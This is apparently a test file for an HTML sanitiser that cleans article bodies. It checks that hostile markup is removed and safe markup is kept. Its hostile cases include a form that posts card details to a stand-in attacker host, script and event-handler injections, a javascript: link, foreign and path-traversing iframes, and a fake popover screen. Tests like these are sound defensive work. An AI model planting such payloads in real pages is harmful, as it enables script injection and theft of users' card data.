import { cleanArticleHtml } from './safe-html-pipe';

const players = {
  youtubeEmbedBase: 'https://www.youtube-nocookie.com',
  vimeoPlayerBase: 'http://127.0.0.1:8100/player/vimeo',
};

/** The cleaned body as a tree, to ask what it holds. */
function clean(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = cleanArticleHtml(html, players);
  return box;
}

describe('cleanArticleHtml', () => {
  describe('hostile bodies', () => {
    it.each([
      [
        'a form, whose text stays',
        '<form action="https://evil.test/steal" method="post"><p>Win tickets</p> ' +
          '<label>Card <input name="card"></label><button type="submit">Send</button></form>',
        'form, input, button, [action], [formaction]',
        'Win tickets Card',
      ],
      [
        'form controls outside a form',
        '<input type="image" src="a.png" formaction="https://evil.test"><select><option>Mr</option></select>' +
          '<textarea>Your password</textarea><datalist><option>x</option></datalist><output>5</output>',
        'input, select, option, textarea, datalist, output',
        '',
      ],
      // After text: the HTML reader drops a style sheet that opens the body by itself.
      [
        'a style sheet',
        '<p>Hi</p><style>ion-header { display: none }</style><p>there</p>',
        'style',
        'Hithere',
      ],
      [
        'a popover, which would sit above the whole app',
        '<div popover="manual" id="p">Fake screen</div> <a popovertarget="p" href="#">open</a>',
        '[popover], [popovertarget]',
        'Fake screen open',
      ],
      [
        'a script and an event handler',
        '<script>window.hacked = 1</script><img src="x.png" onerror="window.hacked = 2"><p onclick="x()">Hi</p>',
        'script, [onerror], [onclick]',
        'Hi',
      ],
      ['a javascript: link', '<a href="javascript:window.hacked = 3">tap</a>', '[href]', 'tap'],
      [
        'a frame of another host',
        '<iframe src="https://evil.test/embed/x"></iframe><p>After</p>',
        'iframe',
        'After',
      ],
      [
        'a frame that leaves the player folder',
        '<iframe src="http://127.0.0.1:8100/player/vimeo/../../"></iframe>',
        'iframe',
        '',
      ],
      [
        'SVG, whose links follow other rules',
        '<svg><a href="https://evil.test"><text>Tap</text></a></svg><p>Hi</p>',
        'svg, text',
        'Hi',
      ],
    ])('drops %s', (_case, html, gone, text) => {
      const body = clean(html);
      expect(body.querySelectorAll(gone)).toHaveLength(0);
      expect(body.textContent?.replace(/\s+/g, ' ').trim()).toBe(text);
    });
  });

  describe('friendly bodies', () => {
    it.each([
      ['a paragraph', '<p>Doors at nine.</p>', 'p'],
      [
        'emphasis',
        '<p><em>very</em> <strong>loud</strong> <b>and</b> <i>late</i></p>',
        'em, strong, b, i',
      ],
      ['lists', '<ul><li>One</li></ul><ol><li>Two</li></ol>', 'ul > li, ol > li'],
      ['a picture', '<img src="https://img.test/a.jpg" alt="Stage">', 'img[src][alt="Stage"]'],
      [
        'a link, sent outside the app',
        '<a href="https://example.org/more">more</a>',
        'a[href="https://example.org/more"][target="_blank"][rel="noopener noreferrer"]',
      ],
      [
        'an image map area, sent outside the app too',
        '<img usemap="#m" src="a.png"><map name="m"><area shape="default" href="https://example.org/"></map>',
        'area[href][target="_blank"]',
      ],
      [
        'a player frame',
        '<iframe src="https://www.youtube-nocookie.com/embed/abc" allowfullscreen frameborder="0"></iframe>',
        'iframe[src="https://www.youtube-nocookie.com/embed/abc"][allowfullscreen]',
      ],
      [
        'a frame of a player that lives in a folder',
        '<iframe src="http://127.0.0.1:8100/player/vimeo/video/1"></iframe>',
        'iframe[src="http://127.0.0.1:8100/player/vimeo/video/1"]',
      ],
      ['a harmless inline style', '<p style="text-align:center">Mid</p>', 'p[style]'],
    ])('keeps %s', (_case, html, kept) => {
      expect(clean(html).querySelector(kept)).not.toBeNull();
    });
  });
});
